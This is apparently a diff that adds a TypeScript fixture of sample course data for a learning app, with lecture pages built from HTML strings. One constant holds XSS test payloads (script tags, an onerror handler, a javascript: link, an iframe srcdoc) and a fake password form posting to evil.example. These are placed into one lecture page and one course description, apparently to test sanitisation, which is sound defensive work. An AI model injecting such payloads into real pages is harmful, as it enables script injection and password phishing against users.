@@ -1,0 +1,157 @@
+/** The courses of the learning service, as far as they are the same for everybody. */
+export interface Lecture {
+  id: number;
+  name: string;
+  /** Ids of what lies above it, from the top. */
+  above: number[];
+  children: Lecture[];
+  nature: 'lecture' | 'quiz';
+  /** What it says; without a page, the service has only a word for the learner. */
+  page?: string;
+  message?: string;
+  video?: 'there' | 'slow' | 'renewed' | 'missing' | 'none offered';
+}
+
+export interface Course {
+  id: number;
+  name: string;
+  code?: string;
+  type: 'progressive' | 'collateral';
+  discussion: 'enable' | 'disable';
+  description: string | null;
+  topics: Lecture[];
+}
+
+type Sample = Partial<Pick<Lecture, 'nature' | 'page' | 'message' | 'video'>> & {
+  name: string;
+  children?: Sample[];
+};
+
+const TABLE = `<table><tr><th>Material</th><th>Speed of light</th></tr>
+<tr><td>Air</td><td>299 700 km/s</td></tr><tr><td>Water</td><td>225 000 km/s</td></tr>
+<tr><td>Glass</td><td>200 000 km/s</td></tr></table>`;
+
+const HOSTILE = `<script>document.title = 'taken'</script><img src="x" onerror="document.title = 'taken'">
+<style>:host, ion-app { position: fixed !important; inset: 0 !important; background: red !important; z-index: 9999 }</style>
+<a href="javascript:document.title = 'taken'">Win a prize</a>
+<form action="https://evil.example"><input name="password" placeholder="Your password"></form>
+<iframe srcdoc="<script>top.document.title = 'taken'</script>"></iframe>`;
+
+const LIGHT: Sample[] = [
+  {
+    name: 'How light travels',
+    children: [
+      {
+        name: 'What light is',
+        video: 'there',
+        page: `<h1>What light is</h1><p>Light is the fastest thing there is. It needs <b>eight minutes</b>
+          from the sun to your window.</p><img src="/local/assets/photos/3.svg" alt="A sunny morning">${TABLE}
+          <p>More about it on <a href="https://light.example/speed">the pages of the museum</a>.</p>`,
+      },
+      {
+        name: 'In straight lines',
+        video: 'slow',
+        page: '<h1>In straight lines</h1><p>A ray goes straight on until something stands in its way.</p>',
+        children: [
+          {
+            name: 'The pinhole camera, and why all people in it stand on their heads',
+            video: 'renewed',
+            page: `<h1>The pinhole camera</h1><ol>${'<li>Take a box, some foil and a needle. Make the hole small and round, and hold the box still.</li>'.repeat(30)}</ol>`,
+          },
+        ],
+      },
+      { name: 'Test yourself', nature: 'quiz' },
+    ],
+  },
+  {
+    name: 'Colours',
+    children: [
+      { name: 'The rainbow', video: 'missing', page: `<h1>The rainbow</h1>${HOSTILE}` },
+      {
+        name: 'Paints',
+        video: 'none offered',
+        page: '<h1>Paints</h1><img src="pictures/5.svg" alt="A box of paints"><p>Blue and yellow make green.</p>',
+      },
+      { name: 'The eye', message: 'This lecture opens next week.' },
+    ],
+  },
+  { name: 'Telescopes' },
+];
+
+const SEA: Sample[] = Array.from({ length: 10 }, (_, topic) => ({
+  name: `Voyage ${topic + 1}`,
+  children: Array.from({ length: 10 }, (_, day) => ({
+    name: `Day ${day + 1} of voyage ${topic + 1}`,
+    page: `<h1>Day ${day + 1}</h1>${'<p>The wind came from the west, the sea was calm, and the cook made soup again.</p>'.repeat(day === 0 ? 2000 : 5)}`,
+    children: ['Morning', 'Evening'].map((name) => ({ name, page: `<p>${name} at sea.</p>` })),
+  })),
+}));
+
+export const courses: Course[] = [
+  {
+    id: 11,
+    name: 'Light and shadow',
+    code: 'phy-8',
+    type: 'progressive',
+    discussion: 'enable',
+    description: `<p>Where <b>light</b> comes from and what it does. See <a href="https://light.example">the museum</a>.</p>${HOSTILE}`,
+    topics: plant(LIGHT, 1100),
+  },
+  {
+    id: 12,
+    name: 'Cooking with numbers: a course for everybody who thinks that fractions are good for nothing',
+    type: 'collateral',
+    discussion: 'disable',
+    description: null,
+    topics: plant(
+      [
+        {
+          name: 'Cakes',
+          children: [
+            { name: 'Half a cake', page: '<p>Cut it in the middle.</p>' },
+            { name: 'A third', page: '<p>Now it gets difficult.</p>' },
+          ],
+        },
+      ],
+      1200,
+    ),
+  },
+  {
+    id: 13,
+    name: 'Chess club',
+    code: 'chess',
+    type: 'collateral',
+    discussion: 'enable',
+    description: '<p>Bring a friend.</p>',
+    topics: [],
+  },
+  {
+    id: 14,
+    name: 'Around the world',
+    code: 'geo-3',
+    type: 'collateral',
+    discussion: 'enable',
+    description: null,
+    topics: plant(SEA, 1400),
+  },
+];
+
+/** Gives each lecture its id and its place. */
+function plant(samples: Sample[], firstId: number): Lecture[] {
+  let id = firstId;
+  const grow = (all: Sample[], above: number[]): Lecture[] =>
+    all.map(({ children = [], ...sample }) => {
+      const own = id++;
+      return {
+        nature: 'lecture',
+        ...sample,
+        id: own,
+        above,
+        children: grow(children, [...above, own]),
+      };
+    });
+  return grow(samples, []);
+}
+
+export const withAllBelow = (lectures: Lecture[]): Lecture[] =>
+  lectures.flatMap((lecture) => [lecture, ...withAllBelow(lecture.children)]);
